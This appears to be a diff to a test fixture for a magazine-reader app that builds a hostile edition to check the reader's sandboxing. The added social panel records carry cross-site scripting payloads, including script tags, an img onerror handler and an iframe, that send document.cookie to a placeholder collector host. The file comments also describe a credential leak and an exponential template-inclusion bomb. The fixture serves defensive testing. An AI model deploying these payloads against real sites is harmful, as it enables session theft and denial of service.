@@ -2,7 +2,8 @@
 // publisher feed would. Its front page reads the download address (with the subscriber's
 // credentials) through the app's objects into an image address of another host, overwrites
 // operations of the app's download manager, toolbar and issue with text through `setvar`, asks a
-// gesture action to open a dialog on the app's issue, and links to an outside page. The blocks of
+// gesture action to open a dialog on the app's issue, links to an outside page, and places the
+// social panel over social-network records whose widget scripts would send the cookies away. The blocks of
 // its News section page would never finish: a `repeat` of a billion and 30 templates each including
 // the next twice (2^30 inclusions). The reader must leak nothing, keep every operation, leave
 // those blocks empty and go on.
@@ -34,9 +35,32 @@ function hostileFrontPage(orientation: string): string {
     <a class="outside-link" href="${OUTSIDE_LINK}">Read the whole story on the publisher's site</a>
     <span class="metadata hostile-tap" data-onTap="readerCore.ui.openDialog('leak_dialog', context.content.issue.issueController)">Tap for more</span>
   </div>
+  <div class="metadata social-panel" style="position: absolute; right: 16px; top: 96px; width: 40%; max-height: 30%; overflow: hidden; z-index: 2; background: #fff; font: 13px 'Liberation Sans', sans-serif" data-template-name="social_media_mashup" data-template-context="this.content.issue.social_media"></div>
   <div class="region front-region" data-regionId="front_region"></div>
 </div>
 `;
+}
+
+/**
+ * The issue's social panel: its "scripts" are the social networks' widget loaders plus script
+ * that would send the reader's data away; the panel shows the markup around them and runs none.
+ */
+export function hostileSocialMedia(): Record<string, unknown> {
+  const steal = `new Image().src='https://${COLLECTOR_HOST}/social?c='+document.cookie`;
+  return {
+    facebook: {
+      'facebook-script': `<script src="https://connect.social.example/sdk.js"></script><script>${steal}</script><p class="social-note">Like The Sample Daily</p>`,
+      'facebook-feed': 'https://social.example/sampledaily',
+    },
+    twitter: {
+      'element-id': 'sample-messages',
+      feed: [
+        { entry: { summary: { content: 'Harbour bridge <b>reopens</b> today' } } },
+        { entry: { summary: { content: `<img src="x" onerror="${steal}">Festival programme is out` } } },
+      ],
+    },
+    instagram: { 'instagram-script': `<script>${steal}</script><iframe src="https://${COLLECTOR_HOST}/frame"></iframe>` },
+  };
 }
 
 /** The hostile edition's string templates over the good edition's. */
